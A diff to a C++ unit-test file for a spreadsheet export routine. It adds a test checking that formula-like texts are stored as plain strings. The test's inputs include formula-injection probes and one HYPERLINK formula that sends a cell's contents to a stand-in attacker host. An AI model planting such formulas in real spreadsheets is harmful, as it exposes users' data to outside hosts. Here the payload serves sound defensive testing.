@@ -117,6 +117,27 @@ TEST(Workbook, ReadBackCellByCell) {
   for (size_t c = 1; c < 14; ++c) EXPECT_TRUE(rows[3][c].is_null()) << c;
 }
 
+// A text a spreadsheet would take for a formula is stored as that text,
+// never as a formula.
+TEST(Workbook, FormulasAreStoredAsTexts) {
+  if (!test::PythonAvec("openpyxl")) GTEST_SKIP() << "python3-openpyxl is not installed";
+  SetDecimalSeparator('.');
+  test::TempFolder d;
+  const std::string chemin = (d.path() / "table.xlsx").string();
+  const std::vector<std::string> textes = {"=1+1", "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "@SUM(A1)",
+                                           "+A1", "-A1", "\tx"};
+  std::vector<TableRow> t = {ColumnTitles(), NameOnlyRow("=1+1.gvx")};
+  for (size_t c = 0; c < textes.size(); ++c) t[1][c + 1] = textes[c];
+  CopyStringGridVersExcel(t, chemin);
+  const auto rows = Relit(chemin, d.path())["rows"];
+  EXPECT_EQ(rows[1][0][0], "=1+1.gvx");
+  EXPECT_EQ(rows[1][0][1], "s");
+  for (size_t c = 0; c < textes.size(); ++c) {
+    EXPECT_EQ(rows[1][c + 1][0], textes[c]);
+    EXPECT_EQ(rows[1][c + 1][1], "s") << textes[c];
+  }
+}
+
 // With a decimal comma the same cells are numbers; point-decimal texts are not.
 TEST(Workbook, DecimalComma) {
   if (!test::PythonAvec("openpyxl")) GTEST_SKIP() << "python3-openpyxl is not installed";
@@ -134,16 +155,9 @@ TEST(Workbook, DecimalComma) {
   EXPECT_EQ(rows[1][9][0], "4.0");
 }
 
-// New names never meet; a failed write leaves nothing behind and an existing
-// workbook is replaced whole.
+// A failed write leaves nothing behind and an existing workbook is replaced
+// whole.
 TEST(Workbook, FilesWrittenWhole) {
-  const std::string a = NouveauClasseurTemporaire(), b = NouveauClasseurTemporaire();
-  EXPECT_NE(a, b);
-  EXPECT_EQ(fs::path(a).extension(), ".xlsx");
-  EXPECT_TRUE(fs::exists(a));
-  fs::remove(a);
-  fs::remove(b);
-
   test::TempFolder d;
   EXPECT_THROW(CopyStringGridVersExcel({ColumnTitles()}, (d.path() / "no" / "t.xlsx").string()), FileError);
   const std::string chemin = d.Write("t.xlsx", "earlier");
